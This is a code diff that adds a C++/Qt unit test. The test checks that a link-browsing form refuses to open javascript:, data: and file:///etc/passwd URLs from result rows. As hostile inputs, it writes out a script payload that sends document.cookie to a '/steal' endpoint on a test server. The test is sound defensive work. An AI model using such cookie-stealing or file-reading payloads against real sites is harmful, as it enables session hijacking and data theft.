@@ -26,6 +26,7 @@
 #include <QProgressBar>
 #include <QPushButton>
 #include <QRadioButton>
+#include <QStatusBar>
 #include <QTabWidget>
 #include <QTimer>
 #include <QWebEngineView>
@@ -663,6 +664,30 @@ TEST_F(PromoteFormTest, OpenDomainAndOpenUrlRememberTheSiteAndShowIt)
     form->OpenDomain1Click();
     EXPECT_EQ(form->CurrentSite, domain);
     EXPECT_TRUE(requested("/"));
+}
+
+TEST_F(PromoteFormTest, OpenUrlLoadsOnlyWebAddressesOfFoundRows)
+{
+    // A result page can give any href; the browser holds the page of another site.
+    form->lvLinks->AddItem("Not Submitted", {server.BaseUrl(), server.Url("/shown.html"), "T", "", ""});
+    form->lvLinks->setCurrentItem(form->lvLinks->Item(0));
+    form->OpenURL1Click();
+    ASSERT_TRUE(WaitUntil([&] { return form->web->View()->url().toString().toStdString() == server.Url("/shown.html") &&
+                                       !form->web->Busy(); }));
+    const std::string steal = "fetch('" + server.Url("/steal") + "?'+document.cookie)";
+    for (const std::string& url : {"javascript:" + steal, "JavaScript:" + steal, std::string("file:///etc/passwd"),
+                                   "data:text/html,<script>" + steal + "</script>"}) {
+        SCOPED_TRACE(url);
+        form->lvLinks->clear();
+        form->lvLinks->AddItem("Not Submitted", {server.BaseUrl(), url, "T", "", ""});
+        form->lvLinks->setCurrentItem(form->lvLinks->Item(0));
+        form->OpenURL1Click();
+        EXPECT_EQ(form->sbSubmission->currentMessage().toStdString(), RefusedNavigationText(url));
+    }
+    WaitUntil([] { return false; }, 300);
+    EXPECT_EQ(form->web->View()->url().toString().toStdString(), server.Url("/shown.html"));
+    for (const auto& r : server.Requests())
+        EXPECT_NE(r.Path, "/steal");
 }
 
 TEST_F(PromoteFormTest, UpdateUrlDetailsFetchesTheSelectedRowsDetailsAtOnce)
